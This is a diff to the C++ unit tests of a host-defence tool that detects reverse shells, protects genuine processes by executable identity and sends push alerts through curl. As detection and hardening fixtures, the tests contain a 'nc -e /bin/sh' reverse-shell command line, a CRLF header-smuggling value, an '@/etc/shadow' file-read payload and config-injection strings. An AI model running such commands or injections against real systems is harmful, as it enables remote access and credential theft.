@@ -3,6 +3,7 @@
 
 #include "Allowlist.h"
 #include "DetailFields.h"
+#include "ExeCatalog.h"
 #include "EngineOptions.h"
 #include "NetworkSentinel.h"
 #include "PhoneNotifier.h"
@@ -12,11 +13,15 @@
 #include "RiskScore.h"
 #include "SocketTable.h"
 
+#include <QFile>
 #include <QMap>
+#include <QTemporaryDir>
 
 #include <gtest/gtest.h>
 
 #include <algorithm>
+
+#include <sys/stat.h>
 
 using namespace tarnwick;
 using namespace tarnwick::engine;
@@ -37,14 +42,22 @@ ProcessInfo proc(qint64 pid, const QString& exe, const QStringList& argv)
     return p;
 }
 
-// Socket 777 is a TCP connection to 127.0.0.1:4444; every other socket is
-// a Unix socket.
+// Socket 777 is a TCP connection out to 127.0.0.1:4444; every other socket
+// is a Unix socket or one accepted from a listening port. The executable
+// with inode 42 has the content of a shell, whatever its name.
+constexpr FileId kBashContent{1, 42};
+
 RuleContext fakeContext(std::optional<ProcessInfo> parent = std::nullopt)
 {
     RuleContext ctx;
     ctx.inetPeer = [](qint64, quint64 inode) -> std::optional<QString> {
         if (inode == 777)
             return QStringLiteral("127.0.0.1:4444");
+        return std::nullopt;
+    };
+    ctx.codeKind = [](const ProcessInfo& p) -> std::optional<ExeRole> {
+        if (p.exeId == kBashContent)
+            return ExeRole::shell;
         return std::nullopt;
     };
     ctx.parent = std::move(parent);
@@ -79,7 +92,29 @@ QList<RuleCase> ruleCases()
 
     ProcessInfo py = proc(11, QStringLiteral("/usr/bin/python3.11"), {QStringLiteral("python3"), QStringLiteral("-c"), QStringLiteral("x")});
     py.stdio[1] = QStringLiteral("socket:[777]");
-    add("pythonStdoutOnTcp", py, {QStringLiteral("reverse-shell")}, Severity::critical);
+    add("pythonOnlyStdoutOnTcpIsNoReverseShell", py, {}, Severity::info);
+    py.stdio[0] = QStringLiteral("socket:[777]");
+    add("pythonStdinAndStdoutOnTcp", py, {QStringLiteral("reverse-shell")}, Severity::critical);
+
+    // Names do not matter: a copy of bash called anything, even "tarnwick",
+    // is a shell by its content; any other program so driven is still one.
+    const std::pair<const char*, const char*> renamedCopies[] = {{"renamedBashOnTcp", "updater"},
+                                                                  {"bashNamedTarnwickOnTcp", "tarnwick"}};
+    for (const auto& [caseName, file] : renamedCopies) {
+        ProcessInfo renamed = proc(40, QStringLiteral("/home/u/.cache/") + QLatin1String(file), {QStringLiteral("-bash")});
+        renamed.exeId = kBashContent;
+        renamed.stdio = bashSock.stdio;
+        add(caseName, renamed, {QStringLiteral("reverse-shell")}, Severity::critical);
+    }
+    ProcessInfo cat = proc(41, QStringLiteral("/usr/bin/cat"), {QStringLiteral("cat")});
+    cat.stdio = bashSock.stdio;
+    add("otherProgramOnTcpIsHigh", cat, {QStringLiteral("reverse-shell")}, Severity::high);
+    ProcessInfo split = bashSock;
+    split.stdio[1] = QStringLiteral("socket:[778]");
+    add("stdinAndStdoutOnDifferentSockets", split, {}, Severity::info);
+    ProcessInfo service = bashSock;
+    service.stdio = {QStringLiteral("socket:[999]"), QStringLiteral("socket:[999]"), QStringLiteral("/dev/null")};
+    add("serviceOnAcceptedConnection", service, {}, Severity::info);
 
     add("ncExec", proc(12, QStringLiteral("/usr/bin/nc.traditional"),
                        {QStringLiteral("nc"), QStringLiteral("-e"), QStringLiteral("/bin/sh"), QStringLiteral("203.0.113.9"), QStringLiteral("4444")}),
@@ -337,39 +372,86 @@ TEST(ResponsePlanTest, FollowsTheConfiguration)
     EXPECT_EQ(planResponse(noPid, killQ), ResponsePlan{});
 }
 
-TEST(AllowlistTest, ProtectsTheSessionTheEngineAndThePanel)
+FileId idOf(const QString& path)
 {
+    struct stat st{};
+    return ::stat(QFile::encodeName(path).constData(), &st) == 0 ? FileId::of(st) : FileId{};
+}
+
+TEST(AllowlistTest, ProtectsGenuineProgramsAndSessionsByTheirExecutables)
+{
+    // Real files stand for sshd and the panel; processes are made up and
+    // carry those files' identities, or others.
+    QTemporaryDir bin;
+    ASSERT_TRUE(bin.isValid());
+    auto program = [&](const QString& name, QFile::Permissions extra = {}) {
+        const QString path = bin.filePath(name);
+        QFile f(path);
+        EXPECT_TRUE(f.open(QIODevice::WriteOnly));
+        f.write(name.toUtf8());
+        f.close();
+        f.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner | QFile::ReadOther | QFile::ExeOther | extra);
+        return path;
+    };
+    ExeCatalog::Sources src;
+    src.loginServices = {program(QStringLiteral("sshd"))};
+    src.tarnwick = {program(QStringLiteral("tarnwick")), program(QStringLiteral("Tarnwick_engine")),
+                    program(QStringLiteral("tarnwickctl"), QFile::WriteOther)}; // replaceable by anyone
+    const FileId sshd = idOf(src.loginServices[0]);
+    const FileId panel = idOf(src.tarnwick[0]);
+    const FileId engine = idOf(src.tarnwick[1]);
+    const FileId looseCli = idOf(src.tarnwick[2]);
+    const FileId copy = idOf(program(QStringLiteral("copy-of-tarnwick")));
+    const FileId bash = idOf(program(QStringLiteral("bash")));
+    auto catalog = std::make_shared<ExeCatalog>(src);
+
     // 1 init -> 100 sshd -> 200 -bash (login) -> 300 pkexec -> 400 engine -> 800 curl
     //                                         \-> 500 bash (the threat)
     //           100 -> 600 tarnwick (panel);  2 -> 700 kworker;  1 -> 900 cron -> 901 sh
+    // Impostors: 1 -> 910 bash -> 920 "-bash", a session leader (not a login's)
+    //            1 -> 930 bash -> 940 "tarnwick" (a copy, by name only)
+    //            1 -> 950 bash -> 960 tarnwickctl that anyone could have replaced
+    //            1 -> 975 sshd (a pid reused after 970's parent went) ... 970 "-bash"
     QMap<qint64, ProcessInfo> t;
-    auto node = [&](qint64 pid, qint64 ppid, const QString& exe, const QString& argv0, qint64 sid = 0) {
-        ProcessInfo p = proc(pid, exe, {argv0});
+    auto node = [&](qint64 pid, qint64 ppid, FileId exe, const QString& argv0, qint64 sid = 0, quint64 start = 0) {
+        ProcessInfo p = proc(pid, QStringLiteral("/x/") + argv0, {argv0});
         p.ppid = ppid;
-        p.sid = sid ? sid : pid - 1;
+        p.sid = sid ? sid : 1;
+        p.exeId = exe;
+        p.startTime = start ? start : quint64(pid);
         t[pid] = p;
     };
-    node(1, 0, QStringLiteral("/usr/lib/systemd/systemd"), QStringLiteral("/sbin/init"), 1);
-    node(100, 1, QStringLiteral("/usr/sbin/sshd"), QStringLiteral("sshd"));
-    node(200, 100, QStringLiteral("/usr/bin/bash"), QStringLiteral("-bash"), 200);
-    node(300, 200, QStringLiteral("/usr/bin/pkexec"), QStringLiteral("pkexec"));
-    node(400, 300, QStringLiteral("/opt/Tarnwick_engine"), QStringLiteral("Tarnwick_engine"));
-    node(800, 400, QStringLiteral("/usr/bin/curl"), QStringLiteral("curl"));
-    node(500, 200, QStringLiteral("/usr/bin/bash"), QStringLiteral("bash"));
-    node(600, 100, QStringLiteral("/opt/tarnwick"), QStringLiteral("tarnwick"));
-    node(700, 2, QString(), QString());
+    node(1, 0, {}, QStringLiteral("init"), 1);
+    node(100, 1, sshd, QStringLiteral("sshd"));
+    node(200, 100, bash, QStringLiteral("-bash"), 200);
+    node(300, 200, {}, QStringLiteral("pkexec"), 200);
+    node(400, 300, engine, QStringLiteral("Tarnwick_engine"), 200);
+    node(800, 400, {}, QStringLiteral("curl"));
+    node(500, 200, bash, QStringLiteral("bash"), 200);
+    node(600, 100, panel, QStringLiteral("tarnwick"));
+    node(700, 2, {}, QString());
     t[700].kernelThread = true;
-    node(900, 1, QStringLiteral("/usr/sbin/cron"), QStringLiteral("cron"));
-    node(901, 900, QStringLiteral("/usr/bin/dash"), QStringLiteral("sh"));
+    node(900, 1, {}, QStringLiteral("cron"));
+    node(901, 900, {}, QStringLiteral("sh"));
+    node(910, 1, bash, QStringLiteral("bash"));
+    node(920, 910, bash, QStringLiteral("-bash"), 920);
+    node(930, 1, bash, QStringLiteral("bash"));
+    node(940, 930, copy, QStringLiteral("tarnwick"));
+    node(950, 1, bash, QStringLiteral("bash"));
+    node(960, 950, looseCli, QStringLiteral("tarnwickctl"));
+    node(975, 1, sshd, QStringLiteral("sshd"), 0, 980);
+    node(970, 975, bash, QStringLiteral("-bash"), 970, 970);
 
     Allowlist allow(
-        400, [&](qint64 pid) { return t.contains(pid) ? std::optional(t[pid]) : std::nullopt; },
+        400, catalog, [&](qint64 pid) { return t.contains(pid) ? std::optional(t[pid]) : std::nullopt; },
         [&] { return t.keys(); });
     for (qint64 pid : {1, 100, 200, 300, 400, 600, 700, 800})
         EXPECT_TRUE(allow.protectedReason(pid).has_value()) << pid;
-    for (qint64 pid : {500, 900, 901})
+    for (qint64 pid : {500, 900, 901, 910, 920, 930, 940, 950, 960, 970})
         EXPECT_FALSE(allow.protectedReason(pid).has_value()) << pid << ": " << allow.protectedReason(pid).value_or(QString()).toStdString();
     EXPECT_TRUE(allow.protectedReason(4321).has_value()) << "a process that is gone is not acted on";
+    EXPECT_TRUE(allow.protectedReason(500, 12345).has_value()) << "nor one whose pid now names another process";
+    EXPECT_FALSE(allow.protectedReason(500, 500).has_value());
 }
 
 TEST(RiskScoreTest, WeighsFadesAndKeepsThePeak)
@@ -409,26 +491,49 @@ TEST(PushLimiterTest, HoldsBackAndSummarises)
     EXPECT_FALSE(l.tryPush(63000));
 }
 
-TEST(PhoneNotifierTest, TopicTravelsOnStdinOnly)
+TEST(PhoneNotifierTest, EverythingTravelsOnStdinAndCurlIsTied)
 {
+    // Nothing of a push on curl's command line, which every local user can
+    // read; curl reads no .curlrc (-q, which must come first) and speaks
+    // HTTP(S) only.
+    EXPECT_EQ(PhoneNotifier::curlArgs(),
+              (QStringList{QStringLiteral("-q"), QStringLiteral("--proto"), QStringLiteral("=http,https"), QStringLiteral("-s"),
+                           QStringLiteral("--max-time"), QStringLiteral("8"), QStringLiteral("--config"), QStringLiteral("-")}));
+
     struct Case {
+        const char* name;
         QString server;
         QString topic;
+        QString title;
+        QString body;
         std::optional<QByteArray> config;
     } cases[] = {
-        {QStringLiteral("https://ntfy.example//"), QStringLiteral("  alerts  "), QByteArray("url = \"https://ntfy.example/alerts\"\n")},
-        {QStringLiteral("http://h"), QStringLiteral("a\"b\\c"), QByteArray("url = \"http://h/a\\\"b\\\\c\"\n")},
-        {QStringLiteral("http://h"), QStringLiteral("a\nurl = http://evil"), std::nullopt},
-        {QStringLiteral("http://h"), QStringLiteral("   "), std::nullopt},
+        {"plain", QStringLiteral("https://ntfy.example//"), QStringLiteral("  alerts  "), QStringLiteral("Tarnwick: Reverse shell"),
+         QStringLiteral("Reverse shell\nPID: 7"),
+         QByteArray("url = \"https://ntfy.example/alerts\"\n"
+                    "header = \"Title: Tarnwick: Reverse shell\"\n"
+                    "header = \"Priority: urgent\"\n"
+                    "header = \"Tags: warning\"\n"
+                    "data-raw = \"Reverse shell\\nPID: 7\"\n")},
+        {"quotesAndBackslashes", QStringLiteral("http://h"), QStringLiteral("a\"b\\c"), QStringLiteral("T"), QStringLiteral("x\"y\\"),
+         QByteArray("url = \"http://h/a\\\"b\\\\c\"\n"
+                    "header = \"Title: T\"\n"
+                    "header = \"Priority: urgent\"\n"
+                    "header = \"Tags: warning\"\n"
+                    "data-raw = \"x\\\"y\\\\\"\n")},
+        {"headerCannotBeSmuggled", QStringLiteral("http://h"), QStringLiteral("t"), QStringLiteral("T\r\nX-Evil: 1"), QStringLiteral("@/etc/shadow"),
+         QByteArray("url = \"http://h/t\"\n"
+                    "header = \"Title: T  X-Evil: 1\"\n"
+                    "header = \"Priority: urgent\"\n"
+                    "header = \"Tags: warning\"\n"
+                    "data-raw = \"@/etc/shadow\"\n")},
+        {"topicWithALineBreak", QStringLiteral("http://h"), QStringLiteral("a\nurl = http://evil"), QStringLiteral("T"), QString(), std::nullopt},
+        {"blankTopic", QStringLiteral("http://h"), QStringLiteral("   "), QStringLiteral("T"), QString(), std::nullopt},
     };
     for (const Case& c : cases)
-        EXPECT_EQ(PhoneNotifier::urlConfig(c.server, c.topic), c.config) << c.topic.toStdString();
-
-    const QStringList args = PhoneNotifier::curlArgs(QStringLiteral("T\r\nX-Evil: 1"), QStringLiteral("urgent"),
-                                                     QStringLiteral("warning"), QStringLiteral("@/etc/shadow"));
-    EXPECT_TRUE(args.contains(QStringLiteral("Title: T  X-Evil: 1"))) << "no header can be smuggled in";
-    EXPECT_EQ(args.at(args.indexOf(QStringLiteral("@/etc/shadow")) - 1), QStringLiteral("--data-raw"));
-    EXPECT_EQ(args.mid(args.size() - 2), (QStringList{QStringLiteral("--config"), QStringLiteral("-")}));
+        EXPECT_EQ(PhoneNotifier::curlConfig(c.server, c.topic, c.title, QStringLiteral("urgent"), QStringLiteral("warning"), c.body),
+                  c.config)
+            << c.name;
 }
 
 TEST(EngineOptionsTest, ParsesTheCommandLine)
@@ -444,6 +549,9 @@ TEST(EngineOptionsTest, ParsesTheCommandLine)
     EXPECT_TRUE(o->reportLocalPeers);
     EXPECT_EQ(o->onlyDescendantsOf, 42);
 
+    EXPECT_FALSE(o->detach);
+    EXPECT_TRUE(parseOptions({QStringLiteral("run"), QStringLiteral("--detach")}, &err)->detach);
+
     EXPECT_EQ(parseOptions({QStringLiteral("--help")}, &err)->command, EngineOptions::Command::help);
     EXPECT_EQ(parseOptions({QStringLiteral("--version")}, &err)->command, EngineOptions::Command::version);
 
@@ -458,6 +566,29 @@ TEST(EngineOptionsTest, ParsesTheCommandLine)
         err.clear();
         EXPECT_FALSE(parseOptions(args, &err).has_value()) << args.join(' ').toStdString();
         EXPECT_FALSE(err.isEmpty());
+    }
+}
+
+TEST(EngineOptionsTest, UnderPkexecOnlyRunAndDetach)
+{
+    struct Case {
+        QStringList args;
+        bool refused;
+    } cases[] = {
+        {{QStringLiteral("run")}, false},
+        {{QStringLiteral("run"), QStringLiteral("--detach")}, false},
+        {{QStringLiteral("run"), QStringLiteral("--data-dir"), QStringLiteral("/root")}, true},
+        {{QStringLiteral("run"), QStringLiteral("--root-prefix"), QStringLiteral("/tmp/x")}, true},
+        {{QStringLiteral("run"), QStringLiteral("--only-descendants-of"), QStringLiteral("1")}, true},
+        {{QStringLiteral("--help")}, true},
+        {{QStringLiteral("run"), QStringLiteral("--detach\n--data-dir")}, true},
+    };
+    for (const Case& c : cases) {
+        const auto why = refusedUnderPkexec(c.args);
+        EXPECT_EQ(why.has_value(), c.refused) << c.args.join(' ').toStdString();
+        if (why) {
+            EXPECT_FALSE(why->contains(QLatin1Char('\n'))) << "one line";
+        }
     }
 }
 
